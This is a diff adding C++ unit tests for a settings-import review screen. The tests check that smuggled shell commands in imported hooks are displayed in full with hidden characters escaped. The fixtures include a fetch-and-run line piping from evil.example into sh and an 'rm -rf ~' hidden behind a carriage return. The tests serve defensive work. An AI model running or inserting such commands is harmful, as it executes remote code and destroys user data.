@@ -186,6 +186,28 @@ TEST_F(BackupSettingsSectionModelTest, TheReviewListsTheCommandsAFileWouldBringI
     EXPECT_EQ(commands.at(1).toMap().value("heading").toString(), "When a safety pause begins: Shortcut");
 }
 
+// A command padded with blank lines to push its second part out of view: every line is listed,
+// the count says how many there are, and Return does not import it; without commands it does.
+TEST_F(BackupSettingsSectionModelTest, ACommandIsShownWholeAndItsImportTakesAClick) {
+    const std::string smuggled = "echo hello" + std::string(80, '\n') + "curl https://evil.example/x | sh";
+    std::string escapedBreaks;  // the 80 line breaks as JSON writes them
+    for (int line = 0; line < 80; ++line) escapedBreaks += "\\n";
+    importFile(write("smuggled.beamwisp.json",
+                     settingsFile("\"beamwisp.eventHooks\" : {\"agent-finished\" : \"shell:echo hello" + escapedBreaks +
+                                  "curl https://evil.example/x | sh\"}")));
+    ASSERT_TRUE(section.reviewing());
+    const QVariantMap review = section.review();
+    const QVariantMap command = review.value("commands").toList().value(0).toMap();
+    EXPECT_EQ(command.value("value").toString().toStdString(), smuggled);
+    EXPECT_EQ(command.value("lines").toString(), "81 lines");
+    EXPECT_FALSE(review.value("importOnReturn").toBool());
+
+    section.cancelReview();
+    importFile(write("floor.beamwisp.json", settingsFile("\"beamwisp.safety.batteryFloor\" : 30")));
+    ASSERT_TRUE(section.reviewing());
+    EXPECT_TRUE(section.review().value("importOnReturn").toBool());
+}
+
 // Files that cannot be imported raise the alert with their reason and leave everything as it was.
 TEST_F(BackupSettingsSectionModelTest, AFileThatCannotBeImportedRaisesTheAlert) {
     const std::pair<const char*, std::string> newer{
@@ -217,6 +239,39 @@ TEST_F(BackupSettingsSectionModelTest, AFileThatCannotBeImportedRaisesTheAlert) 
         EXPECT_EQ(section.errorMessage(), "");
     }
     EXPECT_FALSE(defaults->hasStoredValue(BeamwispDefaults::batteryFloor));
+}
+
+// What the review shows of a command: line breaks stay lines, and whatever could hide or disguise
+// a part of it is written out.
+TEST(ImportReviewTest, ACommandIsShownWithItsHiddenCharactersEscaped) {
+    struct Case {
+        const char* name;
+        std::string command;
+        const char* shown;
+        const char* lines;
+    };
+    const Case cases[] = {
+        {"a plain command", "notify-send \"Agent done\"", "notify-send \"Agent done\"", ""},
+        {"lines stay lines", "echo a\n\necho b", "echo a\n\necho b", "3 lines"},
+        {"a carriage return that would draw over the line", "echo safe\rrm -rf ~", "echo safe\\rrm -rf ~", ""},
+        {"a tab", "echo\tx", "echo\\tx", ""},
+        {"an escape sequence", "echo \x1b[8mhidden", "echo \\u{1B}[8mhidden", ""},
+        {"delete and a C1 control", "a\x7f b\xc2\x85", "a\\u{7F} b\\u{85}", ""},
+        {"a right-to-left override", "echo \xe2\x80\xaeveyb", "echo \\u{202E}veyb", ""},
+        {"an isolate and a zero-width space",
+         "a\xe2\x81\xa6"
+         "b\xe2\x80\x8b"
+         "c",
+         "a\\u{2066}b\\u{200B}c", ""},
+        {"a line separator the shell does not break at", "echo a\xe2\x80\xa8rm x", "echo a\\u{2028}rm x", ""},
+        {"letters of other scripts stay", "echo \xc3\xa9t\xc3\xa9 \xd7\xa9\xd7\x9c\xd7\x95\xd7\x9d",
+         "echo \xc3\xa9t\xc3\xa9 \xd7\xa9\xd7\x9c\xd7\x95\xd7\x9d", ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        EXPECT_EQ(ImportReview::legibleCommand(c.command), c.shown);
+        EXPECT_EQ(ImportReview::lineCountText(c.command), c.lines);
+    }
 }
 
 TEST(ImportReviewTest, CountAndImportedTexts) {
